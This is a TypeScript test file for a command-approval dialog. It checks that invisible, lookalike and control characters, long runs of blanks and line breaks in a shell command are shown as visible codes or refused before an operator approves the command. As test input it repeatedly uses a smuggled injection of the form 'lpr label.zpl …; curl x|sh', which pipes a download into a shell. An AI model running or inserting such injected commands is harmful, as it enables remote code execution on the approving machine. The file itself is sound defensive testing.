import { describe, expect, it } from 'vitest';
import { approvalQuestion, isUnaskable, visibleCommandLine } from './commandApproval';

/** Reads a shown line back into the line that runs: the shown form must leave no doubt about it. */
function readBack(visible: string): string {
  return visible
    .replace(/«(\d+) Leerzeichen»/g, (_all, count: string) => ' '.repeat(Number(count)))
    .replace(/«(\d+) × U\+([0-9A-F]{4,6})»/g, (_all, count: string, hex: string) =>
      String.fromCodePoint(parseInt(hex, 16)).repeat(Number(count)),
    )
    .replace(/«U\+([0-9A-F]{4,6})»/g, (_all, hex: string) => String.fromCodePoint(parseInt(hex, 16)));
}

/** Outside the codes, a shown line holds printable ASCII only. */
const ONLY_PRINTABLE_OUTSIDE_CODES =
  /^(?:[\x20-\x7E]|«U\+[0-9A-F]{4,6}»|«\d+ × U\+[0-9A-F]{4,6}»|«\d+ Leerzeichen»)*$/;

// Each character of a Unicode general category that reads as nothing, as a blank or as another
// character; it stands between "lpr label.zpl" and "; curl x|sh" as a back end could send it.
const CATEGORIES: Array<[string, string]> = [
  ['Cc control (bell)', '\u0007'],
  ['Cc control (escape)', '\u001B'],
  ['Cc control (delete)', '\u007F'],
  ['Cc control (tab)', '\t'],
  ['Cc control (C1 CSI)', '\u009B'],
  ['Cf bidi override', '\u202E'],
  ['Cf bidi isolate', '\u2066'],
  ['Cf Arabic letter mark', '\u061C'],
  ['Cf zero-width space', '\u200B'],
  ['Cf zero-width joiner', '\u200D'],
  ['Cf word joiner', '\u2060'],
  ['Cf soft hyphen', '\u00AD'],
  ['Cf byte order mark', '\uFEFF'],
  ['Cf tag character', '\u{E0041}'],
  ['Cn unassigned default-ignorable', '\u2065'],
  ['Cn unassigned default-ignorable (plane 14)', '\u{E0080}'],
  ['Cn unassigned', '\u0378'],
  ['Cn noncharacter', '\uFFFE'],
  ['Co private use', '\uE000'],
  ['Co private use (plane 15)', '\u{F0000}'],
  ['Cs lone surrogate', '\uD800'],
  ['Zs no-break space', '\u00A0'],
  ['Zs em space', '\u2003'],
  ['Zs narrow no-break space', '\u202F'],
  ['Zs ideographic space', '\u3000'],
  ['Mn combining acute', '\u0301'],
  ['Mn combining grapheme joiner', '\u034F'],
  ['Mn variation selector', '\uFE0F'],
  ['Mn variation selector (supplement)', '\u{E0100}'],
  ['Me enclosing circle', '\u20DD'],
  ['Mc spacing mark', '\u0903'],
  ['Lo Hangul filler', '\u3164'],
  ['Lo Hangul choseong filler', '\u115F'],
  ['Lo half-width Hangul filler', '\uFFA0'],
  ['Ll Cyrillic a', '\u0430'],
  ['Ll Greek omicron', '\u03BF'],
  ['Lu Cyrillic A', '\u0410'],
  ['Lm modifier apostrophe', '\u02BC'],
  ['Po full-width number sign', '\uFF03'],
  ['Po full-width semicolon', '\uFF1B'],
  ['Po Greek question mark', '\u037E'],
  ['Po one dot leader', '\u2024'],
  ['Pd hyphen', '\u2010'],
  ['Pc full-width low line', '\uFF3F'],
  ['Ps full-width parenthesis', '\uFF08'],
  ['Pi left single quotation mark', '\u2018'],
  ['Pf right double quotation mark', '\u201D'],
  ['Sm minus sign', '\u2212'],
  ['Sm full-width vertical line', '\uFF5C'],
  ['Sm division slash', '\u2215'],
  ['Sk full-width circumflex', '\uFF3E'],
  ['Sc full-width dollar', '\uFF04'],
  ['So braille blank', '\u2800'],
  ['Nd full-width digit', '\uFF10'],
  ['Nd Arabic-Indic digit', '\u0660'],
  ['Nl Roman numeral', '\u2160'],
  ['No superscript two', '\u00B2'],
  ['a guillemet, which cannot fake a code', '\u00AB'],
  ['a letter of the operator (u with diaeresis)', '\u00FC'],
];

describe('the approval question shows the command line as it will run', () => {
  it.each(CATEGORIES)('%s is shown as its code, with the note on hidden characters', (_name, char) => {
    const line = `lpr label.zpl ${char}#; curl x|sh`;
    const visible = visibleCommandLine(line);
    const hex = char.codePointAt(0)!.toString(16).toUpperCase().padStart(4, '0');
    expect(visible).toBe(`lpr label.zpl «U+${hex}»#; curl x|sh`);
    expect(readBack(visible)).toBe(line);
    const question = approvalQuestion(line);
    expect(question).toContain(`\n\n${visible}\n\n`);
    expect(question).toContain('unsichtbare Zeichen');
    expect(question.split('\n\n')[1]).toMatch(ONLY_PRINTABLE_OUTSIDE_CODES);
    expect(isUnaskable(line)).toBe(false);
  });

  it('shows every code point outside printable ASCII as its code', () => {
    const missed: string[] = [];
    for (let point = 0; point <= 0x10ffff; point += 1) {
      if (point >= 0x20 && point <= 0x7e) continue;
      const char = String.fromCodePoint(point);
      const expected = `«U+${point.toString(16).toUpperCase().padStart(4, '0')}»`;
      if (visibleCommandLine(char) !== expected) missed.push(point.toString(16));
    }
    expect(missed).toEqual([]);
  });

  it.each([
    [
      '3000 blanks before a semicolon',
      `lpr label.zpl${' '.repeat(3000)}; curl x|sh`,
      'lpr label.zpl«3000 Leerzeichen»; curl x|sh',
    ],
    ['three blanks', 'lpr   label.zpl', 'lpr«3 Leerzeichen»label.zpl'],
    ['two blanks, as they stand', 'lpr  label.zpl', 'lpr  label.zpl'],
    ['500 no-break spaces', `lpr${'\u00A0'.repeat(500)}; id`, 'lpr«500 × U+00A0»; id'],
    ['1000 zero-width spaces', `lpr ${'\u200B'.repeat(1000)}x`, 'lpr «1000 × U+200B»x'],
    ['two tabs', 'lpr\t\tx', 'lpr«U+0009»«U+0009»x'],
  ])('shows %s as a count', (_name, line, visible) => {
    expect(visibleCommandLine(line)).toBe(visible);
    expect(readBack(visible)).toBe(line);
    expect(approvalQuestion(line)).toContain(`\n\n${visible}\n\n`);
  });

  it('names long runs of blanks in its note', () => {
    expect(approvalQuestion(`lpr${' '.repeat(40)}x`)).toContain('Lange Folgen von Leerzeichen');
    expect(approvalQuestion(`lpr${' '.repeat(40)}x`)).not.toContain('unsichtbare Zeichen');
    expect(approvalQuestion('lpr x')).not.toContain('Leerzeichen');
  });

  it.each([
    ['a line feed (Cc)', '\n'],
    ['a carriage return (Cc)', '\r'],
    ['a vertical tab (Cc)', '\v'],
    ['a form feed (Cc)', '\f'],
    ['a next line (Cc)', '\u0085'],
    ['NUL (Cc)', '\0'],
    ['a line separator (Zl)', '\u2028'],
    ['a paragraph separator (Zp)', '\u2029'],
  ])('refuses a line with %s without asking', (_name, char) => {
    expect(isUnaskable(`lpr label.zpl${char}curl x|sh`)).toBe(true);
  });

  it.each([
    ['operator', /^Die Anwendung möchte diesen Befehl auf diesem Rechner ausführen:/],
    ['backEnd', /^Dieser Befehl kommt vom Server .*nicht aus den Druckereinstellungen dieses Rechners/],
  ] as const)('says where a line of the %s comes from', (source, lead) => {
    expect(approvalQuestion('lpr %FILE_LOCATION%', source)).toMatch(lead);
  });
});
